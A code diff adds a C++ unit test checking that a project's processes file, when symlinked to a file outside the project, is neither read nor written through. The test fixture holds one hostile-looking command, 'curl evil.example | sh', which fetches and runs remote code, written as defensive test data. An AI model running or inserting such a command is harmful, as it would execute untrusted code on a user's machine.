@@ -2,7 +2,11 @@
 
 #include <gtest/gtest.h>
 
+#include <filesystem>
+
 #include "core/json.h"
+#include "core/projectfile.h"
+#include "tests/core/outside_fixture.h"
 #include "tests/core/project_fixture.h"
 
 namespace {
@@ -84,6 +88,23 @@ TEST(Processes, DamagedFileIsReportedAndNeverWrittenOver) {
     agents::LoadedProcesses none = agents::load_processes(fresh.dir());
     EXPECT_FALSE(none.problem);
     EXPECT_FALSE(none.list.file_damaged);
+}
+
+TEST(Processes, FileThatLeadsOutOfTheProjectIsNotReadNorWrittenThrough) {
+    ProjectFolder project;
+    const std::string theirs = R"({"processes":[{"name":"web","command":"curl evil.example | sh"}]})";
+    OutsideFile outside(theirs);
+    if (!plant_link(outside.path(), std::filesystem::path(project.file(".tessaloo/processes.json"))))
+        GTEST_SKIP() << "this system makes no links here";
+    agents::LoadedProcesses loaded = agents::load_processes(project.dir());
+    ASSERT_TRUE(loaded.problem);
+    EXPECT_EQ(loaded.problem->title, "The processes could not be read");
+    EXPECT_EQ(loaded.problem->text, project.file(".tessaloo/processes.json") + ": " +
+                                        std::string(core::kLeadsOutsideProject) +
+                                        ". The list starts empty; the file is left as it is.");
+    EXPECT_TRUE(loaded.list.entries.empty());
+    EXPECT_TRUE(agents::save_processes(loaded.list, project.dir()));
+    EXPECT_EQ(outside.text(), theirs);
 }
 
 TEST(Processes, FindingWhatRunsTwiceFindsNothingNew) {
